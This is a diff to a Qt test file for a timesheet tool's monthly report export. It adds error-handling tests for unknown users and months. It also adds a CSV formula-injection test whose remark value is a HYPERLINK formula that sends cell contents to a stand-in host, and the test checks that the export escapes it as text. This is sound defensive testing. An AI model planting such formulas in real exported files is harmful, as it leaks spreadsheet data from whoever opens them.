@@ -145,6 +145,8 @@ private slots:
     {
         TestDb db(Dialect::SQLite);
         ReportFixture::office();
+        // A remark typed to run as a formula when payroll opens the file.
+        Database::run(u"update TimeSheetMasters set Tozihat = '=HYPERLINK(\"http://x/\"&A1)' where TimeSheetMsID = 2"_qs);
         QTemporaryDir dir;
         const QString file = dir.filePath(u"month.csv"_qs);
         const Run r = admin(db, {u"month"_qs, u"--person"_qs, u"ali"_qs, u"--month"_qs, u"7"_qs, u"--csv"_qs, file});
@@ -161,8 +163,9 @@ private slots:
         QCOMPARE(totals.at(header.indexOf(u"KarkardHour"_qs)), u"24"_qs);
         QCOMPARE(totals.at(header.indexOf(u"KarkardMinute"_qs)), u"30"_qs);
         QCOMPARE(totals.at(header.indexOf(u"EzafekarHour"_qs)), QString());
-        // A remark with a comma stays one field.
+        // A remark with a comma stays one field; one that starts like a formula stays text.
         QVERIFY(lines.at(2).contains(u"\"جلسه, \"\"بازديد\"\"\""_qs));
+        QVERIFY2(lines.at(3).contains(u",\"'=HYPERLINK(\"\"http://x/\"\"&A1)\","_qs), qPrintable(lines.at(3)));
 
         const Run text = admin(db, {u"month"_qs, u"--person"_qs, u"ali"_qs, u"--year"_qs, u"1405"_qs, u"--month"_qs, u"۷"_qs});
         QCOMPARE(text.status, 0);
@@ -199,6 +202,47 @@ private slots:
         const QString styles = QString::fromUtf8(parts.value(u"xl/styles.xml"_qs));
         QVERIFY(styles.contains(u"[h]:mm"_qs));
         QVERIFY(parts.contains(u"xl/worksheets/sheet3.xml"_qs));
+    }
+
+    // A mistyped user or a month the calendar lacks is an error and writes no
+    // file; a known person's empty month is an answer.
+    void unknownChoices_data()
+    {
+        QTest::addColumn<int>("dialect");
+        QTest::addColumn<QStringList>("args");
+        QTest::addColumn<int>("status");
+        QTest::addColumn<QString>("message");
+        const QString m = u"--month"_qs, y = u"--year"_qs, p = u"--person"_qs;
+        QList<Dialect> stores{Dialect::SQLite};
+        if (TestDb::postgresAvailable())
+            stores << Dialect::PostgreSQL;
+        for (const Dialect d : stores) {
+            const char *store = d == Dialect::SQLite ? "sqlite" : "postgresql";
+            auto row = [&](const char *name) -> QTestData & { return QTest::addRow("%s %s", store, name) << int(d); };
+            row("unknown user") << QStringList{p, u"nobody"_qs, y, u"1405"_qs, m, u"7"_qs} << 1
+                                 << u"no user named 'nobody'"_qs;
+            row("user name in another case") << QStringList{p, u"ALI"_qs} << 1 << u"no user named 'ALI'"_qs;
+            row("year not in the calendar") << QStringList{p, u"ali"_qs, y, u"1399"_qs, m, u"7"_qs} << 1
+                                             << u"the calendar has no month 7 of 1399"_qs;
+            row("month not in the calendar") << QStringList{m, u"9"_qs} << 1
+                                              << u"the calendar has no month 9 in any year"_qs;
+            row("known person, empty month") << QStringList{p, u"reza"_qs, y, u"1405"_qs, m, u"8"_qs} << 0
+                                              << QString();
+        }
+    }
+    void unknownChoices()
+    {
+        QFETCH(QStringList, args);
+        QFETCH(int, status);
+        QFETCH(QString, message);
+        TestDb db(TestDb::currentDialect());
+        ReportFixture::office();
+        QTemporaryDir dir;
+        const QString file = dir.filePath(u"month.csv"_qs);
+        const Run r = admin(db, QStringList{u"month"_qs} + args + QStringList{u"--csv"_qs, file});
+        QCOMPARE(r.status, status);
+        QVERIFY2(r.err.contains(message), qPrintable(r.err));
+        QCOMPARE(QFile::exists(file), status == 0);
     }
 
     void usageErrors_data()
